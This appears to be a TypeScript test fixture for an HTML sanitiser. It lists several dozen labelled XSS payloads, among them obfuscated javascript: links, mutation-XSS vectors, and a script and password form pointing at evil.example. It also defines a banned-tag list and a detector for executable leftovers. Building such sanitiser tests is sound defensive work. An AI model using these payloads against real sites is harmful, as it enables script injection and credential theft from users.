// Test infrastructure: hostile HTML shared by the unit tests (jsdom) and the end-to-end suite (Chromium).

export const HOSTILE_HTML: [label: string, html: string][] = [
  ["script tag", "<p>hi</p><script>alert(1)</script>"],
  ["script with src", '<script src="https://evil.example/x.js"></script>'],
  ["img onerror", '<img src="x" onerror="alert(1)">'],
  ["body onload", '<body onload="alert(1)"><p>x</p></body>'],
  ["svg onload", '<svg onload="alert(1)"><circle r="2"/></svg>'],
  ["javascript link", '<a href="javascript:alert(1)">x</a>'],
  ["upper-case javascript link", '<a href="JaVaScRiPt:alert(1)">x</a>'],
  [
    "entity-encoded javascript link",
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  ["hex-entity javascript link", '<a href="&#x6A;avascript&#x3A;alert(1)">x</a>'],
  ["tab inside the scheme", '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ["newline inside the scheme", '<a href="java\nscript:alert(1)">x</a>'],
  ["leading blanks before the scheme", '<a href="  \x01javascript:alert(1)">x</a>'],
  ["vbscript link", '<a href="vbscript:msgbox(1)">x</a>'],
  ["data html link", '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ["svg script", "<svg><script>alert(1)</script></svg>"],
  ["svg xlink javascript", '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  [
    "svg foreignObject",
    '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  ],
  [
    "svg animate href",
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
  ],
  ["iframe srcdoc", '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ["iframe javascript", '<iframe src="javascript:alert(1)"></iframe>'],
  ["object data", '<object data="javascript:alert(1)"></object>'],
  ["embed", '<embed src="data:text/html,<script>alert(1)</script>">'],
  ["css expression", '<div style="width: expression(alert(1))">x</div>'],
  ["css url javascript", '<div style="background:url(javascript:alert(1))">x</div>'],
  ["css escaped url", '<div style="background:\\75rl(javascript:alert(1))">x</div>'],
  ["style break-out", "<style>*{}</style><style>body{background:url(javascript:alert(1))}</style>"],
  ["style tag closing early", "<style></style><img src=x onerror=alert(1)>"],
  [
    "form with action",
    '<form action="https://evil.example"><input name="password"><button>Go</button></form>',
  ],
  ["button formaction", '<button formaction="javascript:alert(1)">x</button>'],
  ["base href", '<base href="https://evil.example/">'],
  ["meta refresh", '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ["mutation XSS through noscript", '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ["mutation XSS through svg style", '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ["mutation XSS through math", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>"],
  ["template content", "<template><img src=x onerror=alert(1)></template>"],
  ["details ontoggle", '<details open ontoggle="alert(1)">x</details>'],
  ["data html in img", '<img src="data:text/html,<script>alert(1)</script>">'],
];

/** Elements that must never survive sanitising, in lower case. */
export const BANNED_TAGS: readonly string[] = [
  "script",
  "iframe",
  "object",
  "embed",
  "base",
  "meta",
  "form",
  "style",
  "foreignobject",
  "link",
];

/** Whether sanitised HTML still holds anything a browser would run. */
export function executableParts(html: string): string[] {
  // One fault may be listed more than once, since the checks below are independent of each other;
  // an empty list means that none of them matched.
  const found: string[] = [];
  const container = document.createElement("div");
  // Parsing first means the checks see the tree a browser builds, not the source text: entities
  // are decoded by now, so an href written as `&#x6A;avascript&#x3A;alert(1)` is read back as
  // `javascript:alert(1)`.
  container.innerHTML = html;
  for (const element of Array.from(container.querySelectorAll("*"))) {
    // HTML elements report an upper-case tagName while SVG ones keep their own case, as in
    // `foreignObject`; lower-casing lets both match the lower-case list.
    const tag = element.tagName.toLowerCase();
    // A banned element still has its attributes examined, so `<iframe src="javascript:alert(1)">`
    // yields both `<iframe>` and `iframe[src=javascript:alert(1)]`.
    if (BANNED_TAGS.includes(tag)) found.push(`<${tag}>`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      // eslint-disable-next-line no-control-regex -- control characters are what a browser skips inside a scheme
      const value = attribute.value.replace(/[\u0000-\u0020]/g, "").toLowerCase();
      // The prefix stands in for a list of events, so `ontoggle` is caught just like `onload`; the
      // value is not looked at, and even an empty handler counts.
      if (name.startsWith("on")) found.push(`${tag}[${name}]`);
      // The presence of either attribute is enough, whatever its value.
      if (name === "srcdoc" || name === "formaction") found.push(`${tag}[${name}]`);
      // The anchor works because blanks and control characters are gone by now: two spaces and
      // \x01 before `javascript:alert(1)` leave the scheme at the very start. The attribute's name
      // is not considered, which is how the `values` of an SVG `animate` gets reported.
      if (/^(javascript|vbscript):/.test(value)) found.push(`${tag}[${name}=${value}]`);
      // Data images pass on whatever element carries them. For other data addresses the entry says
      // just `=data`, as in `img[src=data]`, which keeps long payloads out of a failure message.
      if (/^data:/.test(value) && !/^data:image\//.test(value)) found.push(`${tag}[${name}=data]`);
      // Unanchored, because the risky part can follow any property name: `width:
      // expression(alert(1))` has become `width:expression(alert(1))`. CSS escapes are not decoded
      // here, so the sample starting `\75rl(` is matched by its `javascript` part and not by
      // `url(`.
      if (name === "style" && /expression|url\(|javascript/.test(value)) found.push(`${tag}[style]`);
    }
  }
  return found;
}
